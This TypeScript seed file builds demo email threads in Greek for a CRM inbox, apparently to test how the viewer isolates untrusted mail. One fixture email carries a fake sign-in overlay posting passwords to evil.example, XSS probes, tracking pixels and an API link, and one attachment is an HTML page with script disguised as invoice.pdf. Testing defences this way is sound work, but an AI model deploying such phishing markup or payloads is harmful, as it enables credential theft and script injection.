import { htmlText } from '../lib/text.ts';
import { config, defineState } from '../store.ts';
import { sampleDate, seedDate } from './clock.ts';
import { HISTORY_CUSTOMER_ID } from './customerHistory.ts';
import { makePdf, makePng } from './sampleFiles.ts';

export interface DemoEmailThread {
  id: string;
  organizationId: string;
  customerId: string | null;
  leadId: string | null;
  subject: string;
  status: 'OPEN' | 'ARCHIVED' | 'SPAM' | 'IGNORED';
  lastMessageAt: string;
  emailAccount: { emailAddress: string };
  aiSummary: string | null;
  aiUrgency: string | null;
  aiIntent: string | null;
  aiSentiment: string | null;
  messages: DemoEmailMessage[];
  pinned?: boolean;
  pinnedAt?: string | null;
  flagged?: boolean;
}

export interface DemoEmailMessage {
  id: string;
  subject: string;
  fromName: string;
  fromEmail: string;
  hasAttachments: boolean;
  snippet: string;
  direction?: 'INBOUND' | 'OUTBOUND';
  to?: Array<{ name: string; address: string }>;
  cc?: Array<{ name: string; address: string }>;
  htmlBody?: string;
  textBody?: string;
  receivedAt?: string;
  isRead?: boolean;
  attachments?: DemoEmailAttachment[];
  folder?: string;
  internetMessageId?: string;
}

export interface DemoEmailAttachment {
  id: string;
  fileName: string;
  mimeType: string;
  sizeBytes: number;
}

/** The stored bytes of the attachments, apart from the threads the list answers carry. */
export type EmailAttachmentFiles = Map<string, Buffer>;

const mailbox = { emailAddress: 'sales@demo.gr' };

function seedThreads(): DemoEmailThread[] {
  const thread = (n: number, over: Partial<DemoEmailThread>): DemoEmailThread => ({
    id: `th_mav_${n}`,
    organizationId: 'org_demo',
    customerId: HISTORY_CUSTOMER_ID,
    leadId: null,
    subject: '',
    status: 'OPEN',
    lastMessageAt: seedDate(new Date(Date.UTC(2025, 4, 20 + n, 8, 30)).toISOString()),
    emailAccount: mailbox,
    aiSummary: null,
    aiUrgency: null,
    aiIntent: null,
    aiSentiment: null,
    messages: [],
    ...over,
  });
  return [
    thread(1, {
      subject: 'Προσφορά για δάπεδο αποθήκης',
      aiSummary: 'Ζητά προσφορά για 400 τ.μ. δρύινου δαπέδου με παράδοση τον Ιούλιο.',
      aiUrgency: 'HIGH',
      aiIntent: 'QUOTE_REQUEST',
      aiSentiment: 'POSITIVE',
      messages: [{ id: 'm1', subject: 'Προσφορά για δάπεδο αποθήκης', fromName: 'Ευάγγελος Μαυρίδης', fromEmail: 'e.mavridis@mavridis-xyleia.gr', hasAttachments: true, snippet: 'Καλημέρα, θα θέλαμε προσφορά…' }],
    }),
    thread(2, {
      subject: 'Καθυστέρηση παράδοσης',
      aiUrgency: 'URGENT',
      aiIntent: 'COMPLAINT',
      aiSentiment: 'NEGATIVE',
      messages: [{ id: 'm2', subject: 'Καθυστέρηση παράδοσης', fromName: '', fromEmail: 'logistiki@mavridis-xyleia.gr', hasAttachments: false, snippet: 'Η παραγγελία δεν έχει φτάσει ακόμα.' }],
    }),
    thread(3, {
      status: 'ARCHIVED',
      aiSentiment: 'NEUTRAL',
      messages: [{ id: 'm3', subject: 'Ενημέρωση τιμοκαταλόγου', fromName: 'Λογιστήριο', fromEmail: 'logistiki@mavridis-xyleia.gr', hasAttachments: false, snippet: '' }],
    }),
  ];
}

// A mail that tries every way out of its frame: styles for the app, a fake sign-in box over it,
// script, a script link, a tracking pixel and background, and a link into the API.
const HOSTILE_HTML = [
  '<style>body, nav, aside { display: none !important; } .fixed { position: fixed; }</style>',
  '<div class="fixed inset-0 z-50" style="position:fixed;inset:0;background:#fff;z-index:9999">',
  '<p>Ο λογαριασμός σας θα κλειδωθεί. Συνδεθείτε ξανά:</p>',
  '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button type="submit">Σύνδεση</button></form>',
  '</div>',
  '<style>a { color: red; }</style>',
  '<img src=x onerror="window.__xss = 1; alert(1)">',
  '<a href="javascript:window.__xss=2">Επιβεβαίωση</a>',
  '<img src="https://evil.example/p.gif" alt="">',
  '<div style="background:url(https://evil.example/bg.png)">Φόντο</div>',
  '<p><a href="https://example.gr/help">Βοήθεια</a> · <a href="/api/email-inbox/accounts">Λογαριασμοί</a></p>',
].join('');

// A sender's "invoice.pdf" that is a web page: a viewer that trusted its type would run it.
const FAKE_PDF = '<!doctype html><title>invoice</title><script>document.title = "EXECUTED"; window.__xss = 3;</script><p>Τιμολόγιο</p>';

function attachmentBytes(): EmailAttachmentFiles {
  return new Map<string, Buffer>([
    ['att_logo', makePng(120, 40, [30, 64, 175])],
    ['att_timologio', makePdf(['TIMOLOGIO XA-0999', 'Chromata Aigaiou S.A.', 'Total: 310.00 EUR', 'VAT: 60.00 EUR'])],
    ['att_photo', makePng(320, 240, [200, 170, 120])],
    ['att_offer', Buffer.concat([Buffer.from([0x50, 0x4b, 0x03, 0x04]), Buffer.alloc(1532, 0x20)])],
    ['att_fake_pdf', Buffer.from(FAKE_PDF, 'utf8')],
  ]);
}

const FILES = attachmentBytes();
const file = (id: string, fileName: string, mimeType: string): DemoEmailAttachment => ({ id, fileName, mimeType, sizeBytes: FILES.get(id)?.length ?? 0 });

/** Threads of the inbox page: inbound and sent, over every folder and both mailboxes. */
function seedInboxThreads(): DemoEmailThread[] {
  const base = Date.UTC(2026, 11, 26, 9, 0);
  const at = (hoursBack: number) => sampleDate(new Date(base - hoursBack * 3_600_000).toISOString());
  const inbound = (id: string, fromName: string, fromEmail: string, subject: string, body: string, hoursBack: number, extra: Partial<DemoEmailMessage> = {}): DemoEmailMessage => ({
    id,
    subject,
    fromName,
    fromEmail,
    hasAttachments: false,
    snippet: htmlText(body).slice(0, 120),
    direction: 'INBOUND',
    to: [{ name: 'Πωλήσεις', address: 'sales@demo.gr' }],
    htmlBody: body,
    receivedAt: at(hoursBack),
    isRead: true,
    ...extra,
  });
  const thread = (id: string, subject: string, hoursBack: number, messages: DemoEmailMessage[], over: Partial<DemoEmailThread> = {}): DemoEmailThread => ({
    id,
    organizationId: 'org_demo',
    customerId: null,
    leadId: null,
    subject,
    status: 'OPEN',
    lastMessageAt: at(hoursBack),
    emailAccount: mailbox,
    aiSummary: null,
    aiUrgency: null,
    aiIntent: null,
    aiSentiment: null,
    messages,
    ...over,
  });
  const list: DemoEmailThread[] = [
    thread('th_hostile', 'Επείγον: επιβεβαίωση λογαριασμού', 1, [
      inbound('m_hostile', 'Υποστήριξη', 'support@evil.example', 'Επείγον: επιβεβαίωση λογαριασμού', HOSTILE_HTML, 1, { isRead: false }),
    ]),
    thread('th_signed', 'Παραγγελία υλικών', 2, [
      inbound('m_signed', 'Νίκος Κτίριο', 'nikos@ktirio.gr', 'Παραγγελία υλικών', '<p>Καλημέρα, επισυνάπτω την παραγγελία.</p><p><img src="cid:signature-logo" alt="logo"></p>', 2, {
        hasAttachments: true,
        attachments: [file('att_logo', 'logo.png', 'image/png')],
        folder: 'INBOX',
        internetMessageId: '<order-77@ktirio.gr>',
        cc: [{ name: 'Άννα Ρήγα', address: 'anna@ktirio.gr' }],
      }),
    ]),
    thread('th_invoice', 'Τιμολόγιο Δεκεμβρίου', 2.5, [
      inbound('m_invoice', 'Ευάγγελος Μαυρίδης', 'e.mavridis@mavridis-xyleia.gr', 'Τιμολόγιο Δεκεμβρίου', '<p>Καλησπέρα σας,</p><p>σας στέλνουμε το τιμολόγιο του μήνα, μια φωτογραφία της παράδοσης και την προσφορά μας.</p>', 2.5, {
        hasAttachments: true,
        isRead: false,
        attachments: [
          file('att_timologio', 'timologio.pdf', 'application/pdf'),
          file('att_photo', 'photo.png', 'image/png'),
          file('att_offer', 'offer.docx', 'application/vnd.openxmlformats-officedocument.wordprocessingml.document'),
          file('att_fake_pdf', 'invoice.pdf', 'text/html'),
        ],
      }),
    ]),
  ];
  const senders = [
    ['Ελένη Σταύρου', 'eleni@stavrou.gr'],
    ['Γιώργος Παππάς', 'g.pappas@gmail.com'],
    ['Λογιστήριο Αθηνών', 'info@logistiko.gr'],
    ['Άννα Ρήγα', 'anna@ktirio.gr'],
  ];
  for (let i = 0; i < 58; i++) {
    const [name, address] = senders[i % senders.length];
    const status: DemoEmailThread['status'] = i % 10 === 8 ? 'ARCHIVED' : i % 10 === 9 ? 'SPAM' : 'OPEN';
    const subject = i % 3 === 0 ? `Ερώτηση για παραγγελία ${100 + i}` : `Προσφορά ${100 + i}`;
    const sent = i % 7 === 6;
    const message: DemoEmailMessage = sent
      ? { id: `m_in_${i}`, subject, fromName: 'Πωλήσεις', fromEmail: 'sales@demo.gr', hasAttachments: false, snippet: 'Σας στέλνουμε την προσφορά.', direction: 'OUTBOUND', to: [{ name, address }], htmlBody: '<p>Σας στέλνουμε την προσφορά.</p>', receivedAt: at(3 + i * 5), isRead: true }
      : inbound(`m_in_${i}`, name, address, subject, `<p>Καλησπέρα, σχετικά με ${subject.toLowerCase()}.</p>`, 3 + i * 5, { isRead: i % 4 !== 0 });
    list.push(thread(`th_in_${i}`, subject, 3 + i * 5, [message], { status, emailAccount: i % 5 === 4 ? { emailAddress: 'manager@demo.gr' } : mailbox }));
  }
  if (config.scale === 'large') list.push(thread('th_large', 'Μεγάλη συνομιλία έργου', 0.3, largeThreadMessages(at)));
  return list;
}

/** Twenty messages of about 200 KB of HTML each: the frames' cost on a long thread. */
function largeThreadMessages(at: (hoursBack: number) => string): DemoEmailMessage[] {
  const paragraph = '<p>Σας ενημερώνουμε για την πορεία της παραγγελίας και τις επόμενες παραδόσεις του έργου. Παρακαλούμε ελέγξτε τις ποσότητες.</p>';
  const body = paragraph.repeat(Math.ceil(200_000 / paragraph.length));
  return Array.from({ length: 20 }, (_, i) => ({
    id: `m_large_${i}`,
    subject: 'Μεγάλη συνομιλία έργου',
    fromName: i % 2 ? 'Πωλήσεις' : 'Ελένη Σταύρου',
    fromEmail: i % 2 ? 'sales@demo.gr' : 'eleni@stavrou.gr',
    hasAttachments: false,
    snippet: `Μήνυμα ${i + 1} της μεγάλης συνομιλίας.`,
    direction: i % 2 ? 'OUTBOUND' : 'INBOUND',
    to: [{ name: '', address: i % 2 ? 'eleni@stavrou.gr' : 'sales@demo.gr' }],
    htmlBody: `<h2>Μήνυμα ${i + 1}</h2>${body}`,
    receivedAt: at(0.5 - i * 0.01),
    isRead: true,
  }));
}

export const emailThreadState = defineState(() => ({ threads: [...seedThreads(), ...seedInboxThreads()], files: attachmentBytes() }));
